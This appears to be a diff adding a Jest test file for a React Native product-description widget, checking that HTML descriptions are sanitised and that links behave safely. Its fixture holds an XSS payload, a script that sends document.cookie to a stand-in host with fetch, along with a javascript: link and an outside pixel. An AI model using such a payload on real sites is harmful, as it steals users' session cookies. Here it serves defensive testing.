@@ -1,0 +1,87 @@
+import { fireEvent, render, screen } from '@testing-library/react-native';
+import * as Linking from 'expo-linking';
+import React from 'react';
+
+import { DescriptionMediaType } from '@/generated/graphql/schema_types';
+import { PlimMessage, PlimMessageProvider } from '@/support/messages';
+
+import { ProductDescriptionWidget } from './product_description_widget';
+
+jest.mock('expo-linking', () => ({ openURL: jest.fn(async () => true) }));
+
+function renderDescription(description: string | null, mediaType: DescriptionMediaType | null) {
+  return render(
+    <PlimMessageProvider messages={new PlimMessage()}>
+      <ProductDescriptionWidget description={description} mediaType={mediaType} />
+    </PlimMessageProvider>,
+  );
+}
+
+/** Everything the view writes, as one text. */
+const shownText = () => {
+  const texts: string[] = [];
+  const walk = (node: unknown) => {
+    if (typeof node === 'string') texts.push(node);
+    else if (Array.isArray(node)) node.forEach(walk);
+    else if (node && typeof node === 'object' && 'children' in node) {
+      walk((node as { children: unknown }).children);
+    }
+  };
+  walk(screen.toJSON());
+  return texts.join('');
+};
+
+const hostile = [
+  '<p>Bonne <b>veste</b>.</p>',
+  '<script>globalThis.__ran = true; fetch("https://evil.test/?c=" + document.cookie)</script>',
+  '<p><a href="javascript:globalThis.__ran = true">Cliquez ici</a></p>',
+  '<p><a href="https://shop.test/guide">Guide des tailles</a></p>',
+  '<img src="https://evil.test/pixel.png">',
+].join('');
+
+describe('ProductDescriptionWidget', () => {
+  afterEach(() => {
+    delete (globalThis as { __ran?: unknown }).__ran;
+  });
+
+  it('shows an HTML description without its script, and its javascript: link as plain text', () => {
+    renderDescription(hostile, DescriptionMediaType.html);
+
+    expect(shownText()).toBe('Bonne veste.Cliquez iciGuide des tailles');
+    expect((globalThis as { __ran?: unknown }).__ran).toBeUndefined();
+    // Only the https link is a link; the other one is text that does nothing when tapped.
+    expect(screen.getAllByRole('link').map((link) => link.props.children)).toEqual([
+      ['Guide des tailles'],
+    ]);
+    fireEvent.press(screen.getByText('Cliquez ici'));
+    expect(Linking.openURL).not.toHaveBeenCalled();
+    expect((globalThis as { __ran?: unknown }).__ran).toBeUndefined();
+  });
+
+  it('opens an https link only when it is tapped', () => {
+    renderDescription(hostile, DescriptionMediaType.html);
+    expect(Linking.openURL).not.toHaveBeenCalled();
+    fireEvent.press(screen.getByRole('link', { name: 'Guide des tailles' }));
+    expect(Linking.openURL).toHaveBeenCalledWith('https://shop.test/guide');
+  });
+
+  it('shows a plain-text description as written, markup included', () => {
+    renderDescription('Taille <b>M</b> & <a href="x">lien</a>', DescriptionMediaType.plain);
+    expect(shownText()).toBe('Taille <b>M</b> & <a href="x">lien</a>');
+    expect(screen.queryByRole('link')).toBeNull();
+  });
+
+  it.each([
+    ['absent', null, DescriptionMediaType.html],
+    ['only blanks', ' \n\t ', DescriptionMediaType.plain],
+    ['markup without text', '<p> </p><script>x()</script>', DescriptionMediaType.html],
+  ])('says there is no description when it is %s', (_, description, mediaType) => {
+    renderDescription(description, mediaType);
+    expect(screen.getByText('Aucune description trouvée')).toBeTruthy();
+  });
+
+  it('reads a description of another declared type as HTML', () => {
+    renderDescription('<p>un</p><script>x()</script>', null);
+    expect(shownText()).toBe('un');
+  });
+});
